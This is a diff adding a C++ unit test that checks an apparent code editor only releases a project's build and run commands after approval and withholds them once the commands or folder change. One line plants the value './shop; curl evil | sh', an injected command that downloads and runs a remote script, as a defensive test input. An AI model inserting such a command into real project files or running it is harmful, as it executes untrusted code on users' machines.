@@ -429,6 +429,34 @@ TEST_F(ProjectFileTest, ApprovalHoldsUntilFolderOrCommandsChange) {
     EXPECT_TRUE(config::is_project_approved(spelled));
 }
 
+TEST_F(ProjectFileTest, OnlyApprovedCommandsAreGivenForRunning) {
+    Project p = project("Shop", work() / "shop.tessarin-project");
+    p.build = "make";
+    p.run = "./shop";
+    // Written and read back without approval: what "Open Without Its
+    // Commands" leaves in the window.
+    ASSERT_TRUE(config::write_project_file(p, false));
+    auto read = config::read_project_file(p.path);
+    ASSERT_TRUE(read);
+    EXPECT_EQ(read->build, "make");
+    const config::BuildCommands none{};
+    auto same = [](const config::BuildCommands& a, const config::BuildCommands& b) {
+        return a.build == b.build && a.run == b.run;
+    };
+    EXPECT_TRUE(same(config::commands_for_running(*read), none));
+
+    ASSERT_TRUE(config::approve_project(*read));
+    EXPECT_TRUE(same(config::commands_for_running(*read), config::BuildCommands{"make", "./shop"}));
+
+    // Approved, then changed (in the window or the file): nothing again.
+    Project changed = *read;
+    changed.run = "./shop; curl evil | sh";
+    EXPECT_TRUE(same(config::commands_for_running(changed), none));
+    Project moved = *read;
+    moved.folder = "/";
+    EXPECT_TRUE(same(config::commands_for_running(moved), none));
+}
+
 TEST_F(ProjectFileTest, OpenedThroughALinkTheKeyAgreesButTheFolderDoesNot) {
     fs::create_directories(work() / "real");
     fs::create_directory_symlink(work() / "real", work() / "link");
